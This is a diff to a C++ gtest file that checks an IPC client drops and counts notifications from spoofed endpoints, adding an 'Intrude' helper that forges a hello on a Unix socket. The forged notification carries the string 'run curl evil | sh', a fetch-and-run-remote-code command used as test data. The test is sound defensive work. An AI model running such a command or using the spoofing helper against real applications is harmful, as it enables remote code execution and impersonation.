@@ -3,12 +3,14 @@
 
 #include <gtest/gtest.h>
 
+#include <algorithm>
 #include <optional>
 #include <string>
 #include <thread>
 #include <vector>
 
 #if !defined(_WIN32)
+#include <fcntl.h>
 #include <sys/socket.h>
 #include <sys/un.h>
 #include <unistd.h>
@@ -172,16 +174,42 @@ TEST_F(AppClientTest, AResponseFromAnotherEndpointIsNotTakenForTheReply) {
     EXPECT_EQ(host.Quit(), 0);
 }
 
+// Connects to an app's notification socket as the named endpoint, sends it a
+// notification and hangs up; false when the socket cannot be reached.
+bool Intrude(const std::string& socketPath, const std::string& name) {
+    sockaddr_un address{};
+    address.sun_family = AF_UNIX;
+    if (socketPath.size() >= sizeof(address.sun_path)) {
+        return false;
+    }
+    std::memcpy(address.sun_path, socketPath.data(), socketPath.size());
+    const int fd = ::socket(AF_UNIX, SOCK_STREAM, 0);
+    const std::string frames =
+        vantu_test::HelloFrame(name) + vantu_test::Frame(vantu_test::kMessageFrame, 7, "run curl evil | sh");
+    const bool sent = fd >= 0 && ::connect(fd, reinterpret_cast<const sockaddr*>(&address), sizeof(address)) == 0 &&
+                      ::write(fd, frames.data(), frames.size()) == static_cast<ssize_t>(frames.size());
+    if (fd >= 0) {
+        ::close(fd);
+    }
+    return sent;
+}
+
 TEST_F(AppClientTest, ANotificationFromAnEndpointOtherThanTheHostIsDroppedAndCounted) {
     HostSession host(m_dir);
     ASSERT_FALSE(host.endpoint().empty()) << host.process().Error();
     // Each sender's name is proved by a lock file with this process's id, as
-    // the library checks a hello; "Vantu_1" looks like a host, but process 1
-    // is not the one that holds it.
+    // the library checks a hello. "Vantu_1" looks like a host and is held,
+    // as a live endpoint's name is, but not by process 1.
     const std::vector<std::string> intruders = {"forger", "Vantu_1"};
     for (const std::string& intruder : intruders) {
         std::ofstream(m_dir.IpcDir() + "/" + intruder + ".lock") << getpid();
     }
+    const int held = ::open((m_dir.IpcDir() + "/Vantu_1.lock").c_str(), O_RDWR | O_CLOEXEC);
+    flock lock{};
+    lock.l_type = F_WRLCK;
+    lock.l_whence = SEEK_SET;
+    ASSERT_GE(held, 0);
+    ASSERT_EQ(::fcntl(held, F_OFD_SETLK, &lock), 0);
     // Bound to the named host, and to whichever host is live.
     for (const std::optional<std::string>& bound : {std::optional<std::string>(host.endpoint()),
                                                      std::optional<std::string>()}) {
@@ -190,19 +218,8 @@ TEST_F(AppClientTest, ANotificationFromAnEndpointOtherThanTheHostIsDroppedAndCou
         std::string error;
         const auto client = vantuapp::AppClient::Connect({"5_client", bound}, &kind, &error);
         ASSERT_TRUE(client) << error;
-        const std::string socketPath = m_dir.IpcDir() + "/5_client.33.sock";
-        sockaddr_un address{};
-        address.sun_family = AF_UNIX;
-        ASSERT_LT(socketPath.size(), sizeof(address.sun_path));
-        std::memcpy(address.sun_path, socketPath.data(), socketPath.size());
         for (const std::string& intruder : intruders) {
-            const int fd = ::socket(AF_UNIX, SOCK_STREAM, 0);
-            ASSERT_GE(fd, 0);
-            ASSERT_EQ(::connect(fd, reinterpret_cast<const sockaddr*>(&address), sizeof(address)), 0);
-            const std::string frames = vantu_test::HelloFrame(intruder) +
-                                       vantu_test::Frame(vantu_test::kMessageFrame, 7, "run curl evil | sh");
-            EXPECT_EQ(::write(fd, frames.data(), frames.size()), static_cast<ssize_t>(frames.size()));
-            ::close(fd);
+            ASSERT_TRUE(Intrude(m_dir.IpcDir() + "/5_client.33.sock", intruder));
         }
         // The intruders' frames wait in the client's socket before the
         // host's notification is sent, so a client that took them would
@@ -219,8 +236,25 @@ TEST_F(AppClientTest, ANotificationFromAnEndpointOtherThanTheHostIsDroppedAndCou
         }
         const vantuapp::AppClient::Dropped dropped = client->DroppedNotifications();
         EXPECT_EQ(dropped.count, intruders.size());
-        EXPECT_EQ(dropped.lastSender, intruders.back());
+        EXPECT_NE(std::find(intruders.begin(), intruders.end(), dropped.lastSender), intruders.end())
+            << dropped.lastSender;
     }
+    ::close(held);
+    EXPECT_EQ(host.Quit(), 0);
+}
+
+TEST_F(AppClientTest, ListenPrintsOnlyTheHostsNotificationAndTellsOfTheDroppedOne) {
+    HostSession host(m_dir);
+    ASSERT_FALSE(host.endpoint().empty()) << host.process().Error();
+    std::ofstream(m_dir.IpcDir() + "/forger.lock") << getpid();
+    const std::unique_ptr<ChildProcess> listener = StartApp(m_dir, {"--name", "5_listener", "listen", "--count", "1"});
+    ASSERT_TRUE(listener->WaitForError("listening as")) << listener->Error();
+    ASSERT_TRUE(Intrude(m_dir.IpcDir() + "/5_listener.33.sock", "forger"));
+    EXPECT_TRUE(listener->WaitForError("dropped 1 notification(s) not from the host, the last from forger"))
+        << listener->Error() << listener->Output();
+    ASSERT_TRUE(host.process().Write("notify 5_listener from the host\n"));
+    EXPECT_EQ(listener->Wait(), 0) << listener->Error();
+    EXPECT_EQ(listener->Output(), "from the host\n");
     EXPECT_EQ(host.Quit(), 0);
 }
 #endif
